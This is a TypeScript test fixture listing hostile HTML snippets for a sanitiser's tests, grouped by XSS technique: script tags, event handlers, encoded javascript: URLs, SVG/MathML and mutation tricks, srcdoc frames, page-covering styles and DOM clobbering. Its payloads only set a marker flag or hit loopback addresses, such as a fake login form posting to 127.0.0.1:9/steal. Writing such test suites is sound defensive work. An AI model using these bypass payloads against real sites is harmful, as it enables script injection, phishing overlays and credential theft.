/**
 * Hostile HTML, written for the tests of every screen that shows server HTML. Each snippet, if any of it
 * ran, would set `window.__xss` (or its opener's / parent's), navigate, open a window or draw over the
 * page. Grouped by the kind of trick, so a failure names what got through.
 */
export type HostileKind =
  'script' | 'handler' | 'address' | 'namespace' | 'mutation' | 'srcdoc' | 'element' | 'covering-style' | 'clobbering';

export interface HostileSnippet {
  kind: HostileKind;
  /**
   * Raw markup as a parser receives it. JavaScript escapes such as \t are already real characters
   * here, while character references are still text that the HTML parser has to decode.
   */
  html: string;
}

/**
 * Holds no quotes, spaces or angle brackets, so it fits unchanged into script bodies, URLs and
 * attributes, quoted or not; a space would cut short the snippets with an unquoted onerror. It
 * writes to top so that code inside a frame still marks the outermost window.
 */
const RUN = 'top.__xss=1';
const RUN_URL = `javascript:${RUN}`;

/**
 * Case, and a slash, tab or newline after the tag name, make no difference to the parser. The
 * split tags aim at filters that delete text once: taking the inner script tags out of scr…ipt
 * joins the halves into a working pair. Browsers do not run script elements inserted through
 * innerHTML, so an unset flag alone does not prove that the element was removed.
 */
const script = [
  `<script>${RUN}</script>`,
  `<SCRIPT>${RUN}</SCRIPT>`,
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<script type="module">${RUN}</script>`,
  `<script/x>${RUN}</script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<script>script>${RUN}<</script>/script>`,
  `<script\t>${RUN}</script>`,
  `<script\n>${RUN}</script\n>`,
  `<p>前文<script>${RUN}</script>后文</p>`,
  `<script>/*</script><script>${RUN}//*/</script>`,
  `<div><script>${RUN}</script></div>`,
  `<script defer>${RUN}</script>`,
  `<script async src="//127.0.0.1:9/x.js"></script>`,
  `<script nomodule>${RUN}</script>`,
  `<table><tr><td><script>${RUN}</script></td></tr></table>`,
];

/**
 * Paired by index with the event names in handler, so both lists must keep the same order and
 * length. An event without a tag here would throw on split while the module loads. The first word
 * is the tag name, the rest its attributes.
 */
const handlerTags = [
  'img src=x',
  'body',
  'div',
  'svg',
  'input autofocus',
  'video src=x',
  'audio src=x',
  'details open',
];
/**
 * For i = 4, "input autofocus" meets onfocus: the opening tag gets the whole string, the closing
 * tag only "input". Later entries vary how the attribute is written, since references in its value
 * are decoded before it is compiled. Several handlers wait for a pointer, click or clipboard
 * event, so rendering alone does not set the flag.
 */
const handler = [
  ...['onerror', 'onload', 'onmouseover', 'onclick', 'onfocus', 'onanimationstart', 'ontoggle', 'onpointerenter'].map(
    (event, i) => `<${handlerTags[i]} ${event}="${RUN}">文字</${handlerTags[i].split(' ')[0]}>`,
  ),
  `<img src=x OnErRoR="${RUN}">`,
  `<img src=x onerror = "${RUN}">`,
  `<img src=x onerror=${RUN}>`,
  `<img src=x\tonerror="${RUN}">`,
  `<img src=x/onerror="${RUN}">`,
  `<img src="x" onerror="&#116;&#111;&#112;.__xss=1">`,
  `<p onmouseenter="${RUN}" style="display:block">悬停</p>`,
  `<a href="#" onclick="${RUN}">点我</a>`,
  `<span onpointerdown="${RUN}">按下</span>`,
  `<img src=x onerror="eval(atob('dG9wLl9feHNzPTE='))">`,
  `<div style="animation-name:spin" onanimationend="${RUN}">动画</div>`,
  `<b onbeforecopy="${RUN}">复制</b>`,
  `<marquee onstart="${RUN}">滚动</marquee>`,
  `<img src=x onerror="window['to'+'p'].__xss=1">`,
  `<img src=x onerror="setTimeout('${RUN}')">`,
  `<table background="x" onerror="${RUN}"><tr><td>表</td></tr></table>`,
  `<font onmouseover="${RUN}">字</font>`,
];

/**
 * URL parsing drops tabs, newlines and leading control characters or spaces, and the HTML parser
 * decodes references even earlier, so comparing the raw text with a scheme name is not enough.
 * Order matters: address reuses the first eight as image sources. The replace call yields
 * opener.__xss=1, which marks the window that opened the link.
 */
const addressForms = [
  RUN_URL,
  `JaVaScRiPt:${RUN}`,
  `java\tscript:${RUN}`,
  `java\nscript:${RUN}`,
  `java\rscript:${RUN}`,
  ` \u0001javascript:${RUN}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`,
  `&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}`,
  `&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${RUN}`,
  `javascript&colon;${RUN}`,
  `jav&#x09;ascript:${RUN}`,
  `data:text/html,<script>${RUN.replace('top', 'opener')}</script>`,
  `data:text/html;base64,PHNjcmlwdD5vcGVuZXIuX194c3M9MTwvc2NyaXB0Pg==`,
  `DATA:text/html,<script>alert(1)</script>`,
  `vbscript:msgbox(1)`,
  `VbScRiPt:msgbox(1)`,
  `data:image/svg+xml,<svg onload="${RUN}"></svg>`,
];
/**
 * The slice runs from RUN_URL to the hexadecimal references; inserting a form before those pushes
 * one out of the image cases. In the comment variant, // starts a JavaScript comment and the
 * decoded %0a ends it, so the statement after it runs.
 */
const address = [
  ...addressForms.map((url) => `<a href="${url}">链接</a>`),
  ...addressForms.slice(0, 8).map((url) => `<img src="${url}">`),
  `<a href="${RUN_URL}" target="_blank">新窗口</a>`,
  `<a href=" javascript:${RUN}">空格开头</a>`,
  `<a href="javascript://%0a${RUN}">注释换行</a>`,
  `<area href="${RUN_URL}">`,
  `<a xlink:href="${RUN_URL}">xlink</a>`,
];

/**
 * Inside svg and math the parser follows other rules: style is not raw text there, so an img
 * within it becomes a real element. The set element carries its address in the to attribute, where
 * a check of href alone does not look.
 */
const namespace = [
  `<svg><script>${RUN}</script></svg>`,
  `<svg onload="${RUN}"></svg>`,
  `<svg><a xlink:href="${RUN_URL}"><text x="10" y="20">点</text></a></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
  `<svg><set attributeName="href" to="${RUN_URL}"/></svg>`,
  `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  `<svg><style><img src=x onerror="${RUN}"></style></svg>`,
  `<svg><title><img src=x onerror="${RUN}"></title></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  `<math><mi xlink:href="${RUN_URL}">x</mi></math>`,
  `<math><maction actiontype="statusline" xlink:href="${RUN_URL}">点</maction></math>`,
  `<math href="${RUN_URL}">公式</math>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<svg width="100%" height="100%" style="position:fixed;top:0;left:0"><rect width="100%" height="100%"/></svg>`,
  `<math><mtext><h1><a href="${RUN_URL}">标题</a></h1></mtext></math>`,
];

/**
 * These read differently depending on the parsing context. Within raw-text elements such as xmp,
 * quotes mean nothing, so the closing tag inside title ends the element and the img after it is
 * live. There onerror stays unquoted, because a double quote would end the title attribute.
 * Content of noscript is raw text only where scripting is enabled.
 */
const mutation = [
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<noscript><noscript><img src=x onerror="${RUN}"></noscript></noscript>`,
  `<template><script>${RUN}</script></template>`,
  `<template><img src=x onerror="${RUN}"></template>`,
  `<!--><img src=x onerror="${RUN}">-->`,
  `<!-- --!><img src=x onerror="${RUN}">-->`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${RUN}">`,
  `<svg></p><style><a id="</style><img src=x onerror=${RUN}>">`,
  `<xmp><p title="</xmp><img src=x onerror=${RUN}>"></xmp>`,
  `<textarea><img title="</textarea><img src=x onerror=${RUN}>"></textarea>`,
  `<title><img title="</title><img src=x onerror=${RUN}>"></title>`,
  `<style><img title="</style><img src=x onerror=${RUN}>"></style>`,
  `<iframe><img title="</iframe><img src=x onerror=${RUN}>"></iframe>`,
  `<noembed><img title="</noembed><img src=x onerror=${RUN}>"></noembed>`,
  `<select><template><style><img src=x onerror="${RUN}"></style></template></select>`,
  `<div id="a"><![CDATA[<img src=x onerror="${RUN}">]]></div>`,
];

/**
 * The attribute value is a whole document, parsed a second time: the escaped img becomes a tag
 * only after the attribute has been decoded. The code runs in the frame's own window, hence the
 * writes to parent or top.
 */
const srcdoc = [
  `<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=parent.__xss=1&gt;"></iframe>`,
  `<IFRAME SRCDOC="<script>top.__xss=1</script>"></IFRAME>`,
  `<iframe srcdoc='<a href="javascript:top.__xss=1" target=_top>x</a>'></iframe>`,
  `<frameset><frame srcdoc="<script>top.__xss=1</script>"></frameset>`,
  `<object><param name="srcdoc" value="<script>top.__xss=1</script>"></object>`,
];

/**
 * Many of these set no flag: they submit a form, load a frame, redirect, hide the body or change
 * how relative addresses resolve. Checking the flag alone would miss them. Network targets are
 * loopback addresses, so a request that gets out stays on the test machine.
 */
const element = [
  `<form action="${RUN_URL}"><input type="submit" value="提交"></form>`,
  `<form action="http://127.0.0.1:9/steal"><input name="password"><button>登录</button></form>`,
  `<button formaction="${RUN_URL}">按钮</button>`,
  `<input type="image" src="x" formaction="${RUN_URL}">`,
  `<iframe src="${RUN_URL}"></iframe>`,
  `<iframe src="http://127.0.0.1:9/" width="400" height="900"></iframe>`,
  `<object data="${RUN_URL}"></object>`,
  `<object data="data:text/html,<script>top.__xss=1</script>"></object>`,
  `<embed src="${RUN_URL}">`,
  `<embed src="data:image/svg+xml,<svg onload='top.__xss=1'/>">`,
  `<base href="${RUN_URL}//"><a href="x">相对链接</a>`,
  `<base href="http://127.0.0.1:9/"><img src="x.png">`,
  `<meta http-equiv="refresh" content="0;url=${RUN_URL}">`,
  `<meta http-equiv="refresh" content="0;url=http://127.0.0.1:9/">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  `<link rel="stylesheet" href="data:text/css,body{display:none}">`,
  `<link rel="import" href="data:text/html,<script>top.__xss=1</script>">`,
  `<applet code="x"></applet>`,
  `<portal src="http://127.0.0.1:9/"></portal>`,
  `<dialog open style="position:fixed;inset:0">弹出</dialog>`,
];

/**
 * Each goes into a double-quoted style attribute, so it must hold no double quote. The doubled
 * backslash leaves a single one, a CSS escape that hides the word fixed from a text search. The
 * last three try to run code or load a behavior instead of covering anything.
 */
const coverStyles = [
  'position:fixed;top:0;left:0;width:100%;height:100%;background:red;z-index:99999',
  'position:absolute;top:-200px;left:0;width:100vw;height:100vh;background:red',
  'position:sticky;top:0;height:100vh;background:red',
  'margin-top:-500px;height:600px;background:red',
  'margin-left:-300px;width:1000px;background:red',
  'width:100vw;height:100vh;background:red',
  'width:200vw;background:red',
  'min-height:100vh;min-width:100vw;background:red',
  'transform:translateY(-300px) scale(10);background:red',
  'position:relative;top:-400px;background:red',
  'inset:0;position:fixed;background:red',
  'z-index:2147483647;position:fixed;bottom:0;height:80px;width:100%;background:red',
  'left:-9999px;position:absolute',
  'POSITION:FIXED;TOP:0;WIDTH:100%;HEIGHT:100%;BACKGROUND:RED',
  'position:\\66ixed;top:0;width:100%;height:100%;background:red',
  'background:url(javascript:top.__xss=1)',
  'behavior:url(x.htc)',
  'width:expression(top.__xss=1)',
];
/**
 * Style elements reach the whole document, including an ion-header outside the snippet. The wide
 * table and the huge font need no positioning, so a filter on position alone lets them pass.
 */
const coveringStyle = [
  ...coverStyles.map((style) => `<div style="${style}">覆盖层</div>`),
  `<style>ion-header{display:none}body{background:red}</style>`,
  `<style>*{position:fixed!important}</style>`,
  `<img src="x" style="position:fixed;top:0;left:0;width:100vw;height:100vh">`,
  `<table style="width:3000px"><tr><td>很宽的表</td></tr></table>`,
  `<p style="font-size:500px">大</p>`,
];

/**
 * Browsers expose named elements as properties of document or window. The anchor with id __xss
 * makes window.__xss truthy without any script running, so compare the flag with 1. An input named
 * ownerDocument shadows that property on its form, and two anchors sharing the id CONFIG make
 * CONFIG.apiBase resolve to the second.
 */
const clobbering = [
  `<img name="cookie">`,
  `<form name="body"></form>`,
  `<img id="getElementById">`,
  `<a id="defaultView" href="x">x</a>`,
  `<form id="location"></form>`,
  `<img name="querySelector">`,
  `<a id="__xss" href="${RUN_URL}">x</a>`,
  `<form name="createElement"><input name="ownerDocument"></form>`,
  `<img name="documentElement">`,
  `<iframe name="parent"></iframe>`,
  `<a id="CONFIG" name="CONFIG" href="x">x</a><a id="CONFIG" name="apiBase" href="http://127.0.0.1:9/">y</a>`,
  `<embed name="head">`,
];

/**
 * A new group needs its name in HostileKind and a line here, or its snippets reach no test. The
 * const assertion keeps kind a literal type instead of string. The objects are shared by every
 * importer, so tests must not modify them.
 */
export const HOSTILE_HTML: readonly HostileSnippet[] = [
  ...script.map((html) => ({ kind: 'script' as const, html })),
  ...handler.map((html) => ({ kind: 'handler' as const, html })),
  ...address.map((html) => ({ kind: 'address' as const, html })),
  ...namespace.map((html) => ({ kind: 'namespace' as const, html })),
  ...mutation.map((html) => ({ kind: 'mutation' as const, html })),
  ...srcdoc.map((html) => ({ kind: 'srcdoc' as const, html })),
  ...element.map((html) => ({ kind: 'element' as const, html })),
  ...coveringStyle.map((html) => ({ kind: 'covering-style' as const, html })),
  ...clobbering.map((html) => ({ kind: 'clobbering' as const, html })),
];
